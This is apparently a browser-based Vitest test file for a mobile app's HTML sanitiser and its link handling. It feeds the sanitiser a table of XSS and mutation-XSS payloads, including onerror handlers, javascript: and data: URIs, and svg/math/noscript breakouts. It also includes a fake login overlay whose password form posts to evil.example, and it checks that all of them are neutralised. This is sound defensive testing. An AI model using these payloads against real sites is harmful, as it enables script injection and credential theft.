/* The sanitiser runs where the app runs, in Chromium: DOM doubles such as happy-dom are not safe
   grounds for it (their parsing lets handlers through), so this test does not use one. */
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { fileURLToPath } from 'node:url';
import { chromium, type Browser, type Page } from 'playwright-core';
import { build } from 'vite';
// @ts-expect-error plain ESM helper of the scripts, no types
import { findChromium } from '../../scripts/setup.mjs';
import { openServerLink, outsideLink, sanitizeHtml } from './sanitize';

const executablePath = (() => {
  try {
    return (findChromium as () => string | null)();
  } catch {
    return null;
  }
})();

async function bundleSanitizer(): Promise<string> {
  const output = await build({
    configFile: false,
    logLevel: 'silent',
    resolve: { alias: { '@': fileURLToPath(new URL('..', import.meta.url)) } },
    build: {
      write: false,
      minify: false,
      lib: {
        entry: fileURLToPath(new URL('./sanitize.ts', import.meta.url)),
        formats: ['iife'],
        name: 'Sanitize',
      },
    },
  });
  const result = Array.isArray(output) ? output[0] : output;
  const chunk = (result as { output: Array<{ type: string; code?: string }> }).output.find(
    (o) => o.type === 'chunk',
  );
  return chunk!.code!;
}

const TAGS = new Set(
  'p br hr b strong i em u s strike del ins mark small sub sup span div blockquote pre code ul ol li dl dt dd h1 h2 h3 h4 h5 h6 table caption thead tbody tfoot tr th td colgroup col img a'.split(
    ' ',
  ),
);
const ATTRIBUTES = new Set(['href', 'src', 'alt', 'title', 'colspan', 'rowspan', 'target', 'rel']);

interface Shown {
  html: string;
  text: string;
  tags: string[];
  attributes: string[];
  links: Array<{ href: string | null; target: string | null; rel: string | null }>;
  pictures: Array<string | null>;
}

describe.skipIf(!executablePath)('sanitizeHtml in the browser', () => {
  let browser: Browser;
  let page: Page;
  beforeAll(async () => {
    const code = await bundleSanitizer();
    browser = await chromium.launch({
      executablePath: executablePath!,
      headless: true,
      args: ['--disable-gpu'],
    });
    page = await browser.newPage();
    await page.setContent('<!doctype html><html><body></body></html>');
    await page.addScriptTag({ content: code });
  }, 60_000);
  afterAll(async () => browser?.close());

  /** The sanitised markup, and what the page holds after it has been put in and read back twice
   *  (mutation forms show only on the second parse). */
  const show = (html: string): Promise<Shown> =>
    page.evaluate((h) => {
      const w = window as unknown as { Sanitize: { sanitizeHtml(h: string): string } };
      const out = w.Sanitize.sanitizeHtml(h);
      const first = document.createElement('div');
      first.innerHTML = out;
      const box = document.createElement('div');
      box.innerHTML = first.innerHTML;
      document.body.appendChild(box);
      const all = [...box.querySelectorAll('*')];
      const shown = {
        html: out,
        text: box.textContent ?? '',
        tags: [...new Set(all.map((e) => e.localName))],
        attributes: [...new Set(all.flatMap((e) => [...e.attributes].map((a) => a.name)))],
        links: [...box.querySelectorAll('a')].map((a) => ({
          href: a.getAttribute('href'),
          target: a.getAttribute('target'),
          rel: a.getAttribute('rel'),
        })),
        pictures: [...box.querySelectorAll('img')].map((i) => i.getAttribute('src')),
      };
      box.remove();
      return shown;
    }, html);

  const PAYLOADS: Array<[string, string, (s: Shown) => void]> = [
    [
      'a style element hiding the tab bar',
      '<style>ion-tab-bar,ion-button{display:none!important}</style><p>Nyhed</p>',
      (s) => expect(s.text).toBe('Nyhed'),
    ],
    [
      'a full-screen block with a password form to a foreign host',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><h2>Log ind igen</h2>' +
        '<form action="https://evil.example/steal" method="post"><input type="password" name="pw">' +
        '<button>Log ind</button></form></div>',
      (s) => expect(s.text).toBe('Log ind igen'),
    ],
    [
      'a link to a foreign page',
      '<a href="https://evil.example/side">Se mere</a>',
      (s) =>
        expect(s.links).toEqual([
          { href: 'https://evil.example/side', target: '_blank', rel: 'noopener noreferrer' },
        ]),
    ],
    [
      'a link without a scheme',
      '<a href="//www.jorvo.example/tilbud">Tilbud</a>',
      (s) => expect(s.links[0]?.href).toBe('https://www.jorvo.example/tilbud'),
    ],
    [
      'links of other schemes and relative links',
      '<a href="javascript:alert(1)">a</a><a href=" JaVaScRiPt:alert(1)">b</a><a href="mailto:x@y.dk">c</a>' +
        '<a href="/din-konto">d</a><a href="data:text/html,<script>alert(1)</script>">e</a>',
      (s) => expect(s.links.map((l) => l.href)).toEqual([null, null, null, null, null]),
    ],
    [
      'pictures: http(s) and relative kept, other schemes dropped',
      '<img src="https://cdn.example/a.png"><img src="//cdn.example/b.png"><img src="billeder/c.png">' +
        '<img src="data:image/svg+xml,<svg onload=alert(1)>"><img src="javascript:alert(1)">',
      (s) =>
        expect(s.pictures).toEqual([
          'https://cdn.example/a.png',
          'https://cdn.example/b.png',
          'billeder/c.png',
          null,
          null,
        ]),
    ],
    [
      'frames, base, meta, stylesheets and plug-ins',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
        '<link rel="stylesheet" href="https://evil.example/a.css"><iframe src="https://evil.example/"></iframe>' +
        '<frameset><frame src="https://evil.example/"></frameset><object data="x"></object><embed src="x">Tekst',
      (s) => expect(s.text).toBe('Tekst'),
    ],
    [
      'classes, ids and data attributes of the app',
      '<p class="ion-page" id="main" data-testid="tab-konto" onclick="alert(1)">Tekst</p>',
      (s) => expect(s.html).toBe('<p>Tekst</p>'),
    ],
    ['a script', 'Fejl<script>alert(1)</script>', (s) => expect(s.text).toBe('Fejl')],
    ['an image handler', '<img src="x" onerror="alert(1)">Varen er udsolgt', () => undefined],
    // Mutation forms: markup that parses differently the second time.
    ['svg and style', '<svg><p><style><img src=x onerror=alert(1)>', () => undefined],
    ['math and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', () => undefined],
    ['noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', () => undefined],
    [
      'nested forms',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
      () => undefined,
    ],
    [
      'svg closing a paragraph',
      '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
      () => undefined,
    ],
    ['xmp', '<xmp><p title="</xmp><img src=x onerror=alert(1)>">', () => undefined],
    ['a template', '<template><img src=x onerror=alert(1)></template>Tekst', () => undefined],
    ['a comment breaking out', '<!--><img src=x onerror=alert(1)>-->', () => undefined],
  ];

  it.each(PAYLOADS)('%s: only the strict profile remains', async (_name, html, check) => {
    const shown = await show(html);
    expect(shown.tags.filter((t) => !TAGS.has(t))).toEqual([]);
    expect(shown.attributes.filter((a) => !ATTRIBUTES.has(a))).toEqual([]);
    expect(shown.html).not.toMatch(/<script|<style|onerror|onload|javascript:/i);
    check(shown);
  });

  it('keeps formatting, lists, headings and tables as they are', async () => {
    const html =
      '<h3>Nyt</h3><p><b>Varen</b> findes <i>ikke</i><br>længere</p><ul><li>Rør</li></ul>' +
      '<table><tbody><tr><th>Nr.</th><td colspan="2">1</td></tr></tbody></table>';
    expect((await show(html)).html).toBe(html);
  });
});

describe('sanitizeHtml without a DOM', () => {
  it('escapes the text instead of handing markup back', () => {
    expect(sanitizeHtml('<img src=x onerror="alert(1)">')).toBe(
      '&lt;img src=x onerror=&quot;alert(1)&quot;&gt;',
    );
  });
});

describe('links of server markup', () => {
  it.each([
    ['https://www.jorvo.example/a?b=1', 'https://www.jorvo.example/a?b=1'],
    ['  http://jorvo.example  ', 'http://jorvo.example/'],
    ['//jorvo.example/x', 'https://jorvo.example/x'],
    ['/din-konto', undefined],
    ['javascript:alert(1)', undefined],
    ['mailto:a@b.dk', undefined],
    [null, undefined],
  ])('%s opens outside the app as %s', (href, expected) => {
    expect(outsideLink(href)).toBe(expected);
  });

  /** A tap on an element inside an anchor with that address. */
  function tap(href: string | null) {
    const anchor = { getAttribute: () => href };
    const event = {
      target: { closest: (selector: string) => (selector === 'a' ? anchor : null) },
      preventDefault: vi.fn(),
    };
    return event;
  }

  it('never lets a tap on a link navigate the app, and opens http(s) ones in the system browser', () => {
    const open = vi.fn(async () => undefined);
    for (const href of ['https://evil.example/', 'javascript:alert(1)', null]) {
      const event = tap(href);
      expect(openServerLink(event as unknown as Event, { open })).toBe(true);
      expect(event.preventDefault).toHaveBeenCalled();
    }
    expect(open.mock.calls).toEqual([[{ url: 'https://evil.example/' }]]);
  });
});
